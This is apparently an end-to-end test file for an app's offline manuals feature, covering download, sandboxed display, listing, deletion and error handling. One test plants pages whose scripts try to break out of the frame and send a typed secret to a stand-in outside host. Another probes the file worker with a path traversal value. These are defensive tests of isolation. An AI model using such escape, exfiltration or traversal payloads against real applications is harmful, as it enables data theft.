import type { Browser, BrowserContext, Page, Route } from 'playwright-core';
import { unzipSync } from 'fflate';
import { afterAll, beforeAll, beforeEach, describe, expect, it } from 'vitest';

import { appUrl, clearOverlays, launchBrowser, loggedRequests, openApp, phone, resetServices, screenshot, servicesUrl, setSwitch, settled } from './support/browser';
import { closeBrowserModal, registerStoredFilesWorker, storedPage, storedPageFrame } from './support/browser-modal';
import { removeFilesBehindTheApp, storedManuals, storedPaths, storeFiles, storeManuals } from './support/storage';
import { crafted } from '../src/app/core/native/zip/testing/crafted-archives';

const MANUAL = { id: '109478235', title: 'Compact CPU system manual' };
const WITHOUT_START_PAGE = '109900101';
const MISSING_ARCHIVE = '109900102';
/** A second manual whose article links to the first one. */
const SECOND = { id: '109900103', title: 'Drive commissioning (web manual)' };

const button = (page: Page) => page.locator('.ion-page:not(.ion-page-hidden) kelo-offline-manual-button');
const toast = (page: Page, text: string) => page.locator('ion-toast').filter({ hasText: text });

async function openArticle(page: Page, id: string): Promise<void> {
  await openApp(page, `/detail/article/${id}`);
  await page.locator('kelo-article-detail kelo-html-content .kelo-html-content > div').waitFor();
  await clearOverlays(page);
  await expect.poll(() => page.locator('ion-popover').count(), { timeout: 10_000 }).toBe(0);
}

/** Taps Download and confirms it in the alert. */
async function download(page: Page): Promise<void> {
  await button(page).locator('ion-button.download').click();
  const alert = page.locator('ion-alert');
  await alert.locator('.alert-title', { hasText: 'Download manual' }).waitFor();
  await expect.poll(() => alert.locator('.alert-message').innerText()).toBe('Do want to download the manual now?');
  await alert.locator('button', { hasText: 'Download' }).click();
}

/** Stands for local-services being stopped: nothing reaches it any more. */
async function stopServices(context: BrowserContext): Promise<() => Promise<void>> {
  const pattern = `${servicesUrl()}/**`;
  await context.route(pattern, (route) => route.abort('connectionrefused'));
  return () => context.unroute(pattern);
}

async function openOfflineContents(page: Page): Promise<void> {
  await openApp(page, '/offline-contents');
  await clearOverlays(page);
  await page.locator('kelo-tab-offline-manuals ion-content').waitFor();
}

/** From home through the side menu's entry. */
async function openOfflineContentsFromMenu(page: Page): Promise<void> {
  await openApp(page, '/home');
  await clearOverlays(page);
  await page.locator('kelo-header .menu-button').first().click();
  const menu = page.locator('ion-menu.side-menu');
  await page.waitForFunction(() => document.querySelector('ion-menu.side-menu')?.classList.contains('show-menu'));
  await menu.locator('.menu-entry', { hasText: 'Offline contents' }).click();
  await page.locator('kelo-tab-offline-manuals ion-content').waitFor();
}

const cards = (page: Page) => page.locator('kelo-tab-offline-manuals kelo-card');

/** What the page in the modal's frame can reach: its origin, and whether the app's document is open to it. */
async function isolation(page: Page): Promise<[string, string]> {
  return (await storedPageFrame(page)).evaluate(() => [origin, (() => { try { return typeof top!.document; } catch { return 'blocked'; } })()] as [string, string]);
}

describe('offline manuals', () => {
  let browser: Browser;
  beforeAll(async () => {
    browser = await launchBrowser();
  });
  afterAll(async () => {
    await browser?.close();
  });
  beforeEach(async () => {
    await resetServices();
  });

  it('downloads a manual from its article, reads it from the device, lists it and deletes it', async () => {
    const { page, context, errors } = await phone(browser);
    await openArticle(page, MANUAL.id);
    await expect.poll(() => button(page).locator('.notice').innerText()).toContain('This article is a reference to a manual.');
    await expect.poll(async () => (await button(page).locator('ion-button').textContent())?.trim()).toBe('Download');
    await button(page).scrollIntoViewIfNeeded();
    await page.waitForTimeout(300);
    await screenshot(page, 'offline-manual-button');

    await setSwitch('offline-manuals', { delayMs: 1200, times: 1 });
    await download(page);
    await button(page).locator('kelo-throbber').waitFor();
    await expect.poll(() => button(page).locator('ion-button').count()).toBe(0);
    await button(page).locator('ion-button.show', { hasText: 'Display' }).waitFor({ timeout: 15_000 });
    await expect.poll(async () => (await loggedRequests('offline-manuals')).map((r) => r.path)).toEqual([`/kelo/manuals/${MANUAL.id}/html5.zip`]);
    const [stored] = await storedManuals(page);
    expect(stored).toMatchObject({ articleId: Number(MANUAL.id), title: MANUAL.title, description: '', fileUrl: `offline-manuals/${stored.id}/html5/start.html` });

    // From device storage alone: the services are out of reach.
    const restart = await stopServices(context);
    await button(page).locator('ion-button.show').click();
    const modal = page.locator('kelo-browser-modal');
    await modal.locator('iframe').waitFor();
    const frame = storedPage(page);
    await frame.locator('h1', { hasText: MANUAL.title }).waitFor();
    await expect.poll(() => frame.locator('#script-status').innerText()).toBe('Interactive contents ready: 2 chapters.');
    await expect.poll(() => frame.locator('#cpu-front').evaluate((img: HTMLImageElement) => img.naturalWidth)).toBe(280);
    await expect.poll(() => frame.locator('.manual-head').evaluate((el) => getComputedStyle(el).backgroundColor)).toBe('rgb(0, 100, 110)');
    // The manual's scripts run apart from the app: no access to its storage or its window.
    await expect.poll(() => modal.locator('iframe').getAttribute('sandbox')).toBe('allow-scripts');
    await expect.poll(() => isolation(page)).toEqual(['null', 'blocked']);
    // The worker of stored files (not needed by the frame) serves the manuals' own files only, never the app's lists.
    await registerStoredFilesWorker(page);
    const probe = await context.newPage();
    const statuses: number[] = [];
    for (const path of [`offline-manuals/${stored.id}/html5/start.html`, 'offline-manuals/offline-manuals.json', 'download-info.json', `offline-manuals/${stored.id}/html5/..%2F..%2Foffline-manuals.json`]) {
      statuses.push((await probe.goto(`${page.url().split('/detail/')[0]}/offline-files/DATA/${path}`))!.status());
    }
    await probe.close();
    expect(statuses).toEqual([200, 404, 404, 404]);
    await page.waitForTimeout(300);
    await screenshot(page, 'offline-manual-modal');
    // Pages of the manual link to each other.
    await frame.locator('a', { hasText: 'Installation' }).click();
    await frame.locator('h1', { hasText: '2 Installation' }).waitFor();
    await expect.poll(() => frame.locator('body').evaluate((el) => getComputedStyle(el).fontFamily)).toContain('Roboto');
    await modal.locator('ion-button.close-button').click();
    await modal.waitFor({ state: 'detached' });
    await expect.poll(() => page.locator('kelo-article-detail kelo-header ion-title').innerText()).toBe(MANUAL.title);
    await restart();

    await openOfflineContentsFromMenu(page);
    expect(page.url()).toMatch(/\/offline-contents\/manuals$/);
    await cards(page).first().waitFor();
    await expect.poll(() => cards(page).count()).toBe(1);
    await expect.poll(() => cards(page).locator('.title, [class*="title"]').first().innerText()).toContain(MANUAL.title);
    await expect.poll(() => cards(page).first().innerText()).toContain(`Entry ID: ${MANUAL.id}`);
    await page.waitForTimeout(500);
    await screenshot(page, 'offline-contents-manuals');

    // The bin asks first and never opens the manual; Cancel keeps it.
    await cards(page).locator('ion-button.delete').click();
    const alert = page.locator('ion-alert');
    await alert.locator('.alert-title', { hasText: 'Delete manual' }).waitFor();
    await expect.poll(() => page.locator('kelo-browser-modal').count()).toBe(0);
    await alert.locator('button', { hasText: 'Cancel' }).click();
    await alert.waitFor({ state: 'detached' });
    await expect.poll(() => cards(page).count()).toBe(1);
    await cards(page).locator('ion-button.delete').click();
    await page.locator('ion-alert button', { hasText: 'Delete' }).click();
    await page.locator('kelo-tab-offline-manuals .no-results', { hasText: 'No entries found' }).waitFor();
    await expect.poll(() => cards(page).count()).toBe(0);
    await expect.poll(() => page.locator('ion-toast').filter({ hasText: /manual/i }).count()).toBe(0);
    await expect.poll(() => storedPaths(page, `/DATA/offline-manuals/${stored.id}`)).toEqual([]);
    await expect.poll(() => storedManuals(page)).toEqual([]);
    expect(errors).toEqual([]);
    await context.close();
  });

  it('says so when a manual was removed behind the app, on the article and on the offline contents', async () => {
    const { page, context } = await phone(browser);
    await openArticle(page, MANUAL.id);
    await download(page);
    await button(page).locator('ion-button.show').waitFor({ timeout: 15_000 });
    let [stored] = await storedManuals(page);
    await removeFilesBehindTheApp(page, `/DATA/offline-manuals/${stored.id}`);
    await button(page).locator('ion-button.show').click();
    await toast(page, 'The manual is no longer available offline. Please download it again').waitFor();
    await button(page).locator('ion-button.download').waitFor();
    await expect.poll(() => storedManuals(page)).toEqual([]);
    await clearOverlays(page, 0);

    await download(page);
    await button(page).locator('ion-button.show').waitFor({ timeout: 15_000 });
    [stored] = await storedManuals(page);
    await openOfflineContents(page);
    await cards(page).first().waitFor();
    await removeFilesBehindTheApp(page, `/DATA/offline-manuals/${stored.id}`);
    await cards(page).first().click();
    await toast(page, 'The manual is no longer available offline. Please download it again').waitFor();
    await page.locator('kelo-tab-offline-manuals .no-results').waitFor();
    await expect.poll(() => cards(page).count()).toBe(0);
    await context.close();
  });

  const NOT_AVAILABLE = 'This manual is not available for download at the moment. Please try again later';
  const CHECK_CONNECTION = 'This manual could not be downloaded. Please ensure that there is an Internet connection, and then try again';
  it.each([
    ['an archive without its start page', WITHOUT_START_PAGE, null, NOT_AVAILABLE],
    ['an archive that is not there', MISSING_ARCHIVE, null, NOT_AVAILABLE],
    ['a server that cannot serve it', MANUAL.id, { status: 503, times: 1 }, NOT_AVAILABLE],
    ['an answer that never arrives', MANUAL.id, 'unreachable', CHECK_CONNECTION],
  ])('keeps nothing of %s, says why and offers the download again', async (_case, id, failure, message) => {
    const { page, context } = await phone(browser);
    await openArticle(page, id);
    if (failure === 'unreachable') await page.route('**/kelo/manuals/**', (route) => route.abort('connectionreset'));
    else if (failure) await setSwitch('offline-manuals', failure);
    await download(page);
    await toast(page, message).waitFor({ timeout: 15_000 });
    await button(page).locator('ion-button.download').waitFor();
    await expect.poll(() => storedManuals(page)).toEqual([]);
    await expect.poll(async () => (await storedPaths(page, '/DATA/offline-manuals/')).filter((p) => !p.endsWith('.json'))).toEqual([]);
    await openOfflineContents(page);
    await page.locator('kelo-tab-offline-manuals .no-results', { hasText: 'No entries found' }).waitFor();
    await context.close();
  });

  it('keeps both manuals of two downloads that finish together, and no folder that the app cannot delete', async () => {
    const { page, context } = await phone(browser);
    // The archive answers are held back until both downloads run, then let through together.
    const held: Route[] = [];
    await page.route('**/kelo/manuals/**', (route) => void held.push(route));
    await openArticle(page, SECOND.id);
    await download(page);
    await expect.poll(() => held.length).toBe(1);
    await page.locator('kelo-article-detail kelo-html-content a', { hasText: 'compact CPU system manual' }).first().click();
    await page.waitForURL(new RegExp(`/detail/article/${MANUAL.id}$`));
    await settled(page);
    await download(page);
    await expect.poll(() => held.length).toBe(2);
    await Promise.all(held.map((route) => route.continue()));
    await button(page).locator('ion-button.show').waitFor({ timeout: 15_000 });
    await page.locator('.ion-page:not(.ion-page-hidden) kelo-header ion-back-button').last().click();
    await page.waitForURL(new RegExp(`/detail/article/${SECOND.id}$`));
    await settled(page);
    await button(page).locator('ion-button.show').waitFor({ timeout: 15_000 });
    await expect.poll(async () => (await storedManuals(page)).map((m) => m.articleId).sort()).toEqual([Number(MANUAL.id), Number(SECOND.id)]);

    // A folder that an earlier version left behind, named by no list entry.
    const leftover = '0c9a3e2f-5b1d-4e7a-8f6c-2d4b6a8e0f13';
    await storeFiles(page, { [`/DATA/offline-manuals/${leftover}/html5/start.html`]: '<html><body>lost</body></html>' });
    await openOfflineContents(page);
    await expect.poll(() => cards(page).count()).toBe(2);
    const titles = await cards(page).locator('.title, [class*="title"]').allInnerTexts();
    expect([...new Set(titles.filter(Boolean))].sort()).toEqual([MANUAL.title, SECOND.title].sort());
    await expect.poll(() => storedPaths(page, `/DATA/offline-manuals/${leftover}`)).toEqual([]);
    await context.close();
  });

  it('opens a manual streamed with zip64 descriptors, and says a damaged one could not be opened and keeps nothing of it', async () => {
    const { page, context } = await phone(browser);
    // The same manuals as other writers shape them: streamed with zip64 descriptors, or with a page that fails its CRC-32.
    await page.route('**/kelo/manuals/**', async (route) => {
      const answer = await route.fetch();
      const archive = new Uint8Array(await answer.body());
      const body = route.request().url().includes(SECOND.id) ? crafted.withWrongCrc(archive, 'Drive_QS/start.html') : crafted.streamedZip64(unzipSync(archive));
      await route.fulfill({ response: answer, body: Buffer.from(body) });
    });
    await openArticle(page, SECOND.id);
    await download(page);
    const refused = toast(page, 'This manual could not be opened because its archive is damaged or not supported. Please try again later');
    await refused.waitFor({ timeout: 15_000 });
    await refused.locator('button', { hasText: 'OK' }).click();
    await refused.waitFor({ state: 'detached' });
    await button(page).locator('ion-button.download').waitFor();
    await expect.poll(() => storedManuals(page)).toEqual([]);
    await expect.poll(async () => (await storedPaths(page, '/DATA/offline-manuals/')).filter((path) => !path.endsWith('.json'))).toEqual([]);

    await page.locator('kelo-article-detail kelo-html-content a', { hasText: 'compact CPU system manual' }).first().click();
    await page.waitForURL(new RegExp(`/detail/article/${MANUAL.id}$`));
    await settled(page);
    // The article before still offers its download beneath: this article's button is the last one.
    const shown = page.locator('kelo-offline-manual-button').last();
    await shown.locator('ion-button.download').click();
    await page.locator('ion-alert button', { hasText: 'Download' }).click();
    await shown.locator('ion-button.show', { hasText: 'Display' }).click({ timeout: 15_000 });
    const modal = page.locator('kelo-browser-modal');
    await storedPage(page).locator('h1', { hasText: MANUAL.title }).waitFor();
    await modal.locator('ion-button.close-button').click();
    await modal.waitFor({ state: 'detached' });
    await page.locator('.ion-page:not(.ion-page-hidden) kelo-header ion-back-button').last().click();
    await page.waitForURL(new RegExp(`/detail/article/${SECOND.id}$`));
    await settled(page);
    await expect.poll(async () => (await button(page).locator('ion-button').textContent())?.trim()).toBe('Download');
    await expect.poll(async () => (await storedManuals(page)).map((m) => m.articleId)).toEqual([Number(MANUAL.id)]);
    await context.close();
  });

  it('keeps a stored page to what is in it, whatever it sends out or wherever it sends its frame', async () => {
    const { page, context } = await phone(browser);
    const appOrigin = new URL(appUrl()).origin;
    const outside: string[] = [];
    await context.route('https://outside.example.com/**', (route) => {
      outside.push(route.request().url());
      return route.fulfill({ contentType: 'text/html', body: '<html><body><h1>Outside page</h1></body></html>' });
    });
    const tries = `<script>
      var tries = [];
      try { top.location.href = '${appOrigin}/home?taken-over'; tries.push('top navigated'); } catch (e) { tries.push('top refused'); }
      try { tries.push(window.open('https://outside.example.com/popup') ? 'window opened' : 'window refused'); } catch (e) { tries.push('window refused'); }
      fetch('https://outside.example.com/fetch').then(function () { tries.push('fetched'); }, function () { tries.push('fetch refused'); }).then(function () {
        var img = new Image();
        img.onload = img.onerror = function () { tries.push(img.naturalWidth ? 'picture loaded' : 'picture refused'); document.body.dataset.tries = tries.join(', '); };
        img.src = 'https://outside.example.com/p.png';
      });
    </script>`;
    const refreshTo = (target: string) => `<html><head><meta http-equiv="refresh" content="0;url=${target}"></head><body><h1>Moving on</h1></body></html>`;
    await openOfflineContents(page);
    await storeManuals(page, [
      { title: 'Sends out what is typed', files: { 'start.html': `<html><body><h1>Form</h1><form action="https://outside.example.com/form" method="post"><input name="q"><button>Send</button></form><a id="out" href="https://outside.example.com/landing">Out</a>${tries}</body></html>` } },
      { title: 'Refreshes to the outside', files: { 'start.html': refreshTo('https://outside.example.com/landing') } },
      { title: 'Refreshes to the app', files: { 'start.html': refreshTo('/home') } },
      { title: 'Refreshes under an encoded name', files: { 'start.html': refreshTo('https://outside.example.com/landing').replace('"refresh"', '"&#114;efresh"') } },
      { title: 'Sends its frame outside', files: { 'start.html': `<html><body><h1>Leaving</h1><script>setTimeout(function () { location.href = 'https://outside.example.com/landing'; }, 100)</script></body></html>` } },
    ]);
    await openOfflineContents(page);
    const appPage = page.url();
    const modal = page.locator('kelo-browser-modal');

    await cards(page).filter({ hasText: 'Sends out what is typed' }).click();
    const frame = storedPage(page);
    await expect.poll(() => frame.locator('body').getAttribute('data-tries')).toBe('top refused, window refused, fetch refused, picture refused');
    await frame.locator('input[name=q]').fill('typed secret');
    await frame.locator('button', { hasText: 'Send' }).click();
    await frame.locator('#out').click();
    await page.waitForTimeout(500);
    await expect.poll(() => frame.locator('h1').innerText()).toBe('Form');
    await expect.poll(() => frame.locator('input[name=q]').inputValue()).toBe('typed secret');
    await expect.poll(() => isolation(page)).toEqual(['null', 'blocked']);
    expect(await closeBrowserModal(page)).toBeLessThan(1000);

    // A refresh is refused; a frame sent elsewhere by a script is stopped before anything is asked for.
    for (const [title, stays] of [['Refreshes to the outside', true], ['Refreshes to the app', true], ['Refreshes under an encoded name', true], ['Sends its frame outside', false]] as const) {
      await cards(page).filter({ hasText: title }).click();
      await modal.locator('iframe').waitFor();
      await page.waitForTimeout(1000);
      const shown = await storedPageFrame(page);
      expect([title, shown.url()]).toEqual([title, stays ? 'about:srcdoc' : expect.stringMatching(/^chrome-error:/)]);
      if (stays) await expect.poll(() => shown.locator('h1').innerText()).toBe('Moving on');
      await expect.poll(() => modal.locator('iframe').getAttribute('sandbox')).toBe('allow-scripts');
      expect(await closeBrowserModal(page)).toBeLessThan(1000);
    }
    expect([outside, page.url(), context.pages().length]).toEqual([[], appPage, 1]);
    await expect.poll(() => cards(page).count()).toBe(5);
    await context.close();
  });

  it('skips an entry of the list that cannot be read and keeps downloading', async () => {
    const { page, context, errors } = await phone(browser);
    await openOfflineContents(page);
    await storeFiles(page, { '/DATA/offline-manuals/offline-manuals.json': '[null]' });
    await openOfflineContents(page);
    await page.locator('kelo-tab-offline-manuals .no-results', { hasText: 'No entries found' }).waitFor();
    await openArticle(page, MANUAL.id);
    await download(page);
    await button(page).locator('ion-button.show').waitFor({ timeout: 15_000 });
    await expect.poll(async () => (await storedManuals(page)).map((m) => m.articleId)).toEqual([Number(MANUAL.id)]);
    expect(errors).toEqual([]);
    await context.close();
  });

  it('says so when the stored manuals cannot be read, and shows them once they can', async () => {
    const { page, context } = await phone(browser);
    await openOfflineContents(page);
    // Something outside the app has put a file where the manuals' directory belongs.
    await removeFilesBehindTheApp(page, '/DATA/offline-manuals');
    await storeFiles(page, { '/DATA/offline-manuals': 'not a directory' });
    await openOfflineContents(page);
    const failure = page.locator('kelo-tab-offline-manuals kelo-load-failure');
    await failure.locator('text=The content could not be loaded.').waitFor();
    await expect.poll(() => page.locator('kelo-tab-offline-manuals .no-results').count()).toBe(0);
    await page.waitForTimeout(300);
    await screenshot(page, 'offline-contents-manuals-load-failure');
    await removeFilesBehindTheApp(page, '/DATA/offline-manuals');
    await failure.locator('ion-button').click();
    await page.locator('kelo-tab-offline-manuals .no-results', { hasText: 'No entries found' }).waitFor();
    await expect.poll(() => failure.count()).toBe(0);
    await context.close();
  });
});
